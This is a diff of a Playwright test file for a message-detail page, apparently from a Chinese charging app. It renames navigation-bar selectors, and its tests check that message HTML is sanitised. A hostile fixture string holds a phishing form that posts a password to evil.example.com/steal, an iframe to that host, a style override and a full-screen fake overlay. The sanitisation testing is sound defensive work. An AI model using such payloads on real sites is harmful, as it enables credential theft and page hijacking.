@@ -31,7 +31,7 @@ test('a message opens from the list, shows its rich text without anything that r
   const detail = page.locator('[data-route="/pages/msg/msgDetail"]')
   const content = detail.getByTestId('msg-detail-content')
   await expect(content.locator('b')).toHaveText('优惠')
-  await expect(detail.locator('.van-nav-bar__title')).toHaveText('活动消息')
+  await expect(detail.locator('.kit-page__title')).toHaveText('活动消息')
   await expect(content.locator('script')).toHaveCount(0)
   await expect(content.locator('a')).not.toHaveAttribute('href', /javascript:/)
   expect(await content.innerHTML()).not.toContain('onerror')
@@ -46,7 +46,7 @@ test('a message opens from the list, shows its rich text without anything that r
 
 const HOSTILE =
   '<p data-test="hostile-text">请查看新的充电优惠</p>' +
-  '<style>.van-nav-bar{background:red!important}body{background:red!important}</style>' +
+  '<style>.kit-page__bar{background:red!important}body{background:red!important}</style>' +
   '<div style="position:fixed;inset:0;z-index:99999;background:#fff" class="van-overlay" data-test="overlay">假页面</div>' +
   '<form action="https://evil.example.com/steal" method="post"><input name="pwd" placeholder="密码"><button>登录</button></form>' +
   '<iframe src="https://evil.example.com/"></iframe>' +
@@ -68,12 +68,12 @@ test('hostile message HTML shows its text, changes nothing outside its box and a
   expect(await content.evaluate((box) => [...box.querySelectorAll('*')].filter((el) => el.hasAttribute('style') || el.hasAttribute('class')).length)).toBe(0)
 
   // the bar keeps its colour and is the top-most thing at its place; the page outside the box is untouched
-  const bar = detail.locator('.van-nav-bar')
+  const bar = detail.locator('.kit-page__bar')
   expect(await bar.evaluate((el) => getComputedStyle(el).backgroundColor)).not.toBe('rgb(255, 0, 0)')
   expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe('rgb(255, 0, 0)')
   const box = (await content.boundingBox())!
   const barBox = (await bar.boundingBox())!
-  expect(await page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.closest('.van-nav-bar') !== null, [barBox.x + 10, barBox.y + barBox.height / 2])).toBe(true)
+  expect(await page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.closest('.kit-page__bar') !== null, [barBox.x + 10, barBox.y + barBox.height / 2])).toBe(true)
   const overlay = content.getByText('假页面')
   const overlayBox = (await overlay.boundingBox())!
   expect(overlayBox.y).toBeGreaterThanOrEqual(box.y)
